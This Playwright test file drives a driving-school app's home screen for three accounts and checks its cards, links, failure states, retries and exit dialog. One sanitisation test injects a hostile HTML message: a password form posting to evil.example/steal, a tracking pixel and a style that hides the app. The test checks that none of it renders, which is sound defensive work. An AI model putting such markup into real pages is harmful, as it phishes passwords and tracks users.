/*
 * Drives the home screen in a real browser as the accounts demo, sam and lisa, and checks its
 * cards, links, failure texts and exit question. Where outside links matter, recordLaunches is
 * called before loginAs, because an init script works on documents loaded after it is added;
 * launched then reads the recorded addresses back out of the page. Faults are likewise set on
 * stack before the load they must hit, and the stack's request list shows what the app asked for.
 * The locators home and cards look the page up anew at each use, so they go on working after the
 * screen is rebuilt.
 */
import type { Page } from '@playwright/test';
import { expect, loginAs, test } from './fixtures';

/** Records what the app opens outside itself instead of opening it; `fail` makes the opening fail. */
async function recordLaunches(page: Page, fail = false) {
  // The function is sent to the browser as text, so it cannot see the outer `fail`; the value has
  // to travel as an argument. It runs again in each new document, which also empties the list
  // after a full page load.
  await page.addInitScript((fail) => {
    const w = window as unknown as { __opened: string[] };
    w.__opened = [];
    // A browser answers null when it refuses to open a window, so null plays the failure; for
    // success an empty object is enough to stand for the new window. The address is turned into
    // text, so a URL object and a string compare alike.
    window.open = ((url?: string | URL) => {
      w.__opened.push(String(url));
      return fail ? null : ({} as Window);
    }) as typeof window.open;
  }, fail);
}
/**
 * Gives the addresses as they are at this moment. Tests poll it, since a click can return before
 * the app has got to opening the link.
 */
const launched = (page: Page) => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);

const home = (page: Page) => page.locator('.home-page');
/**
 * The direct children are counted, so a section nested inside a card would not raise the number.
 */
const cards = (page: Page) => home(page).locator('.home-sections > section');

/**
 * The 0 as third argument is the duration: the content jumps instead of gliding, so the title is
 * not checked halfway through an animation.
 */
async function scrollHome(page: Page, y: number) {
  await home(page)
    .locator('ion-content')
    .evaluate(async (c, y) => (c as HTMLIonContentElement).scrollToPoint(0, y, 0), y);
}

test('demo: all six sections in order, the logo header and its title after scrolling', async ({ page, stack }) => {
  await recordLaunches(page);
  await loginAs(page, stack, 'demo');
  await expect(cards(page)).toHaveCount(6);
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();
  // This reads the texts once, without retrying. The two waits above are therefore needed: without
  // them a card that is still loading could be caught with its waiting text.
  const texts = await cards(page).allInnerTexts();
  // Each place in this list belongs to the card in the same place on screen, so two swapped cards
  // fail. `\s` also accepts a no-break space, as in an amount, and the line breaks between blocks.
  // The date is checked by its shape: "maandag 3 maart 2025 09:30" passes, as every Dutch weekday
  // ends in "dag".
  const order = [
    /^Nieuw: 10% korting op een pakket van 20 lessen!$/,
    /^Welkom bij Rijschool De Vaart!/,
    /^Recente opmerkingen over je lessen/,
    /^7 afspraken geboekt\s+Volgende afspraak\s+Autorijles\s+\S+dag \d+ \S+ \d{4} \d\d:\d\d$/,
    /^Financieel overzicht\s+Winkelmandje\s+Totaal €\s725,00\s+Nu te betalen €\s130,00\s+Pakkettegoed/,
    /^Contact\s+Kanaalweg 12, 3526 KM Utrecht\s+Telefoonnummer rijschool: 030 123 4567\s+info@rijschooldevaart\.nl$/,
  ];
  order.forEach((re, i) => expect(texts[i]).toMatch(re));
  // 135 minutes of credit in 90-minute lessons read 1,5 in Dutch.
  await expect(cards(page).nth(4)).toContainText('Motorrijles AVD 1,5 afspraken');
  // Any date of this century written as day, month word and year will do, such as "3 mrt 2024", so
  // the test does not hang on one particular day.
  await expect(cards(page).nth(2).getByText(/^\d+ \S+ 20\d\d$/).first()).toBeVisible();

  // The logo comes through the relay and is named by the school.
  const logo = home(page).getByRole('img', { name: 'Rijschool De Vaart' });
  await expect(logo).toBeVisible();
  // An image that failed to load can still take up room and count as visible, but its natural
  // width is 0. This tells that a picture really arrived.
  expect(await logo.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0);
  // The header is 200 px high from the top of the screen, the bar over it; the logo fits inside.
  expect(await home(page).locator('.home-logo').boundingBox()).toMatchObject({ y: 0, height: 200 });
  // Without a box the value is undefined, and that fails the comparison as well.
  expect((await logo.boundingBox())?.height).toBeLessThanOrEqual(200);
  const title = home(page).locator('ion-title');
  await expect(title).toHaveText('');
  // The title must still be empty at 90 and filled at 160, so the point where it appears is held
  // between those two, before the 200 px header is fully gone. Going back to 0 shows that it also
  // disappears again.
  await scrollHome(page, 90);
  await expect(title).toHaveText('');
  await scrollHome(page, 160);
  await expect(title).toHaveText('Rijschool De Vaart');
  await scrollHome(page, 0);
  await expect(title).toHaveText('');

  // Three links with three names: chips labelled by name, opening their link.
  const chips = home(page).locator('.home-chips').getByRole('button');
  await expect(chips).toHaveText(['Theorieboek', 'Examentips', 'Route naar de rijschool']);
  // Index 1 is the second chip, "Examentips", so its address comes first in the list below and the
  // message's address second. The list keeps the order of the taps.
  await chips.nth(1).click();
  await home(page).getByRole('button', { name: 'Nieuw: 10% korting op een pakket van 20 lessen!' }).click();
  await expect.poll(() => launched(page)).toEqual([
    'https://www.rijschooldevaart.nl/examentips',
    'https://www.rijschooldevaart.nl/acties',
  ]);

  // The comments open the previous lessons (the school shows history); the bookings card the booked ones.
  await home(page).getByRole('button', { name: 'Recente opmerkingen over je lessen' }).click();
  await expect(page).toHaveURL(/\/bookings\?tab=2$/);
  await expect(page.locator('ion-segment-button.segment-button-checked')).toHaveText(/Geschiedenis/i);
  await page.goBack();
  await expect(page).toHaveURL(/\/appHome$/);
  await home(page).getByRole('button', { name: '7 afspraken geboekt' }).click();
  await expect(page).toHaveURL(/\/bookings\?tab=0$/);
});

test('sam: three cards only, the school name as title from the start, and no lessons lead to Available', async ({
  page,
  stack,
}) => {
  await loginAs(page, stack, 'sam');
  await expect(cards(page)).toHaveCount(3);
  // A plain string in toHaveText must equal the whole text, so this card holds nothing beside the
  // sentence. The two cards after it are checked for a part of their text.
  await expect(cards(page).nth(0)).toHaveText('No upcoming appointments');
  await expect(cards(page).nth(1)).toContainText('Finance summary');
  await expect(cards(page).nth(1)).toContainText('Total €0.00');
  await expect(cards(page).nth(1)).toContainText('No credits');
  await expect(cards(page).nth(2)).toContainText('Contact us');
  // Nothing has been scrolled here: with no logo to show, the title has to be filled from the
  // start, unlike in the demo test.
  await expect(home(page).locator('ion-title')).toHaveText('Autorijschool Het Zuiden');
  await expect(home(page).getByRole('img')).toHaveCount(0);
  await home(page).getByRole('button', { name: 'No upcoming appointments' }).click();
  await expect(page).toHaveURL(/\/bookings\?tab=1$/);
  await expect(page.locator('ion-segment-button.segment-button-checked')).toHaveText(/Available/i);
});

test('lisa: a message with one link opens it wherever it is tapped, and has no chips', async ({ page, stack }) => {
  await recordLaunches(page);
  await loginAs(page, stack, 'lisa');
  const message = home(page).getByRole('button', { name: /^Het motorseizoen is weer begonnen!/ });
  await expect(message).toBeVisible();
  await expect(home(page).locator('.home-chips')).toHaveCount(0);
  // The position counts from the message's top left corner. A tap without it would land in the
  // centre, which might hit the link itself and prove nothing about the rest of the message.
  await message.click({ position: { x: 10, y: 10 } });
  // The second tap is on the link. Two taps must give two entries: if this one counted for the
  // link and for the message as well, there would be three.
  await home(page).getByRole('link', { name: 'tips over motorkleding' }).click();
  await expect.poll(() => launched(page)).toEqual([
    'https://www.motorrijschoolnoorderlicht.nl/kleding',
    'https://www.motorrijschoolnoorderlicht.nl/kleding',
  ]);
  await expect(page).toHaveURL(/\/appHome$/);
});

test('while the booked lessons load the home card waits, then fills in', async ({ page, stack }) => {
  await loginAs(page, stack, 'sam');
  await expect(home(page).getByText('Finance summary')).toBeVisible();
  // The delay is set once the first home screen has its finance summary, so the login goes at
  // normal speed and the 3000 ms fall on the load that follows. That leaves time to see the
  // waiting text once before the answer replaces it.
  await stack.fault({ module: 'bookings', action: 'current', kind: 'slow', delayMs: 3000 });
  // A new home screen loads again; the finance card may still be waiting too, so
  // the lessons card is the one left waiting once the finance summary is there.
  await page.goto(stack.url + '/');
  await expect(home(page).getByText('Finance summary')).toBeVisible();
  await expect(home(page).getByText('Awaiting data...')).toHaveCount(1);
  await expect(home(page).getByRole('button', { name: 'No upcoming appointments' })).toBeVisible();
  await expect(home(page).getByText('Awaiting data...')).toHaveCount(0);
});

test('a school message renders no form, style or outside image, and a link with a port and a fragment opens whole', async ({
  page,
  stack,
}) => {
  // This address carries a port, an escaped space, a query with "&" and "@", and a fragment. It is
  // compared as exact text further on, so turning "%20" into a space or dropping "#inschrijven"
  // would fail.
  const link = 'https://rijschool.example:8443/actie%20nu/~info+meer?a=1&b=2@x#inschrijven';
  const message =
    '<style>ion-app{display:none}</style><p style="position:fixed;inset:0;background:red">Nieuws van de school</p>' +
    '<form action="https://evil.example/steal"><input name="wachtwoord" aria-label="Wachtwoord"><button>Verstuur</button></form>' +
    '<img src="https://tracker.example/pixel.gif" alt="pixel">' +
    `<p><a href="${link}" name="Actie">Actie</a> en <a href="tel:+31301234567" name="Bel ons">bel</a></p>`;
  // The login answer as the school would send it, with this message.
  await page.route('**/relay/serverSide/KivM/kivMGateway.php*', async (route) => {
    // The real request still goes out, and its status and headers are kept; one field of the JSON
    // is replaced. An answer without `content` goes on with its data unchanged.
    const res = await route.fetch();
    const json = (await res.json()) as { content?: Record<string, unknown> };
    if (json.content) json.content['schoolAppMessage'] = message;
    await route.fulfill({ response: res, json });
  });
  // The listener is in place before the first page load, so it sees the requests of the login and
  // of the message. The list is checked at the very end, after the card has been drawn and its
  // link tapped, to give a late request time to show up.
  const outside: string[] = [];
  page.on('request', (r) => {
    if (!r.url().startsWith(stack.url)) outside.push(r.url());
  });
  await recordLaunches(page);
  await loginAs(page, stack, 'demo');
  const card = home(page).locator('.home-message');
  await expect(card).toContainText('Nieuws van de school');
  // The card's own button is left out of the search; any other button, and any element with a
  // style attribute, counts as something the message brought in. The visible ion-app on the next
  // line shows that the style rule hiding it had no effect.
  await expect(card.locator('form, input, button:not(.home-message-button), style, img, [style]')).toHaveCount(0);
  await expect(page.locator('ion-app')).toBeVisible();
  await home(page).getByRole('button', { name: 'Actie', exact: true }).click();
  await expect.poll(() => launched(page)).toEqual([link]);
  expect(outside).toEqual([]);
});

test.describe('a home card that could not load', () => {
  // `failed` is a text on the card that breaks, `loaded` is what that same card shows after the
  // retry, and `other` belongs to the card that must stay untouched. The two cases mirror each
  // other: what is `loaded` in one is `other` in the next.
  const cases = [
    {
      name: 'the finance summary (a 500 with an HTML page)',
      fault: { module: 'user', action: 'getFinanceSummary', kind: '500html' },
      failed: 'Financieel overzicht',
      loaded: /^Totaal €\s725,00$/,
      other: /afspraken geboekt/,
    },
    {
      name: 'the booked lessons (a dropped connection)',
      fault: { module: 'bookings', action: 'current', kind: 'drop' },
      failed: 'Volgende afspraak',
      loaded: /afspraken geboekt/,
      other: /^Totaal €\s725,00$/,
    },
  ];
  for (const c of cases) {
    test(`${c.name} says so, never as data, and loads that card alone again`, async ({ page, stack }) => {
      await stack.fault(c.fault);
      await loginAs(page, stack, 'demo');
      const failed = home(page).locator('.home-failed');
      await expect(failed).toHaveCount(1);
      await expect(failed).toContainText(c.failed);
      await expect(failed).toContainText('Dit kon niet worden geladen.');
      // The other card shows what it loaded; nothing reads as nothing owed or nothing booked.
      await expect(home(page).getByText(c.other)).toBeVisible();
      await expect(home(page).getByText(/€\s0,00|Geen tegoeden gevonden|Geen komende afspraken/)).toHaveCount(0);
      await stack.clearFaults();
      // The faults go first, or the retry would fail again. Then the request list is emptied, so
      // that it holds what the retry sends and not the loads of the first drawing.
      await stack.clearRequests();
      await failed.getByRole('button', { name: 'Opnieuw proberen' }).click();
      await expect(home(page).getByText(c.loaded)).toBeVisible();
      await expect(failed).toHaveCount(0);
      // The whole list is compared: a retry that loaded the full screen again would add the other
      // card's request and fail.
      expect((await stack.requests()).map((r) => `${r.module} ${r.action}`)).toEqual([`${c.fault.module} ${c.fault.action}`]);
    });
  }
});

test('a link the platform cannot open gives "Could not launch"', async ({ page, stack }) => {
  await recordLaunches(page, true);
  await loginAs(page, stack, 'demo');
  await home(page).getByRole('button', { name: /^Nieuw: 10% korting/ }).click();
  await expect(page.locator('ion-toast.kiv-toast')).toHaveAttribute('message', 'Het is niet mogelijk om de link te openen');
});

test('a link opens in a new page of the browser itself, with no message that it could not', async ({ page, stack }) => {
  await loginAs(page, stack, 'demo');
  // Outside addresses are not reached from here; the page opening is what counts.
  await page.context().route(/^https:\/\/www\.rijschooldevaart\.nl\//, (r) =>
    r.fulfill({ contentType: 'text/html', body: '<title>Acties</title>' }),
  );
  const dialogCode: Promise<unknown>[] = [];
  // Keeps a promise for each answer that carries the dialogs' code, to be awaited before saying
  // that no message came. `void` drops the number that push returns.
  page.on('request', (r) => void (/\/DialogLayer-/.test(r.url()) && dialogCode.push(r.response())));
  // The wait starts before the click; started after it, the popup could already have opened and be
  // missed.
  const popup = page.waitForEvent('popup');
  await home(page).getByRole('button', { name: /^Nieuw: 10% korting/ }).click();
  const opened = await popup;
  await expect(opened).toHaveURL('https://www.rijschooldevaart.nl/acties');
  // The way back cut shows the app went on past the opening, to where a
  // failure would be told. A message is drawn in the next frames, once the
  // dialogs' code (fetched with the first message) has arrived.
  expect(await opened.evaluate(() => window.opener)).toBe(null);
  // The callback of the second frame runs once the first has been through, so what was pending has
  // had a chance to be drawn. It is used before and after waiting for the code: first to let a
  // message start its fetch, then to let it appear.
  const drawn = () => page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
  await drawn();
  await Promise.all(dialogCode);
  await drawn();
  await expect(page.locator('ion-toast.kiv-toast')).toHaveCount(0);
});

test('the finance halves open the payments and packages pages, with a way back', async ({ page, stack }) => {
  await loginAs(page, stack, 'demo');
  for (const [half, title, content] of [
    ['Winkelmandje', 'Betalingen', 'Betalen met Mollie'],
    ['Pakkettegoed', 'Pakketten', 'Pakketten te koop'],
  ] as const) {
    await home(page).getByRole('button', { name: half }).click();
    // Pages underneath stay in the document, hidden. The search therefore takes a page that is not
    // hidden and has the expected title, and looks for the text and the "Terug" button inside that
    // one.
    const later = page.locator('.kiv-route-page:not(.kiv-route-hidden) > .ion-page').filter({ has: page.locator('ion-title', { hasText: title }) });
    await expect(later.getByText(content)).toBeVisible();
    await later.getByRole('button', { name: 'Terug' }).click();
    await expect(page).toHaveURL(/\/appHome$/);
  }
});

test('the back key asks before leaving: "Nee" keeps the home screen, "Ja" goes back', async ({ page, stack }) => {
  await loginAs(page, stack, 'demo');
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();
  const url = page.url();
  const dialog = page.getByRole('alertdialog', { name: 'Wil je de app echt afsluiten?' });

  await page.goBack();
  await expect(dialog).toBeVisible();
  await dialog.getByRole('button', { name: 'Nee' }).click();
  await expect(dialog).toHaveCount(0);
  // The back key was caught: the address is exactly what it was before.
  expect(page.url()).toBe(url);
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();

  // Going to another page and back is no exit.
  await home(page).getByRole('button', { name: '7 afspraken geboekt' }).click();
  await expect(page).toHaveURL(/\/bookings/);
  await page.goBack();
  await expect(page).toHaveURL(url);
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();
  await expect(dialog).toHaveCount(0);

  // "Nee" put the guard back: the next back asks again.
  await page.goBack();
  await dialog.getByRole('button', { name: 'Ja' }).click();
  await expect(dialog).toHaveCount(0);
  // Where "Ja" leads depends on what the browser had open before the app, so it is enough that the
  // address changes.
  await expect.poll(() => page.url()).not.toBe(url);
});

test('a tap beside the exit question counts as "Nee"', async ({ page, stack }) => {
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  await loginAs(page, stack, 'demo');
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();
  const dialog = page.getByRole('alertdialog', { name: 'Wil je de app echt afsluiten?' });
  await page.goBack();
  await expect(dialog).toBeVisible();
  // The backdrop takes taps once the dialog has finished opening.
  await expect(async () => {
    // The point is near the top edge, outside the dialog. A tap that comes too early does nothing,
    // so each round taps and gives the dialog 500 ms to go, for 7 seconds at most.
    await page.mouse.click(195, 40);
    await expect(dialog).toHaveCount(0, { timeout: 500 });
  }).toPass({ timeout: 7000 });
  await expect(home(page).getByText('afspraken geboekt')).toBeVisible();
  expect(errors).toEqual([]);
  // The question has to come back, which shows that the tap restored the guard just as "Nee" does.
  await page.goBack();
  await expect(dialog).toBeVisible();
});
